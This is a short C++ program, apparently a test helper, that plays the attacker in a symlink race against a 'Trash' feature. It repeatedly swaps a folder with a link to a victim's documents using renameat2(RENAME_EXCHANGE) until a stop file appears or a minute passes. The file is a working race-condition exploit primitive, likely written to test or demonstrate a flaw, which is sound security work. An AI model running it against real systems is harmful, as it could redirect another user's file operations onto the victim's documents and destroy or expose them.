// The other user of the Trash race: swaps FOLDER and LINK (a link to the
// victim's documents) back and forth with renameat2(RENAME_EXCHANGE) until
// STOPFILE appears, or for a minute at most. Prints how often it swapped.
//
//   tarven_trash_race_attacker FOLDER LINK STOPFILE
#include <fcntl.h>
#include <stdio.h>
#include <unistd.h>

#include <chrono>

int main(int argc, char** argv) {
    if (argc != 4) return 2;
    const auto end = std::chrono::steady_clock::now() + std::chrono::minutes(1);
    long swaps = 0;
    for (long round = 1;; ++round) {
        if (::renameat2(AT_FDCWD, argv[1], AT_FDCWD, argv[2], RENAME_EXCHANGE) == 0) ++swaps;
        if (round % 64 == 0 && (::access(argv[3], F_OK) == 0 || std::chrono::steady_clock::now() > end)) break;
    }
    std::printf("swaps=%ld\n", swaps);
    return 0;
}
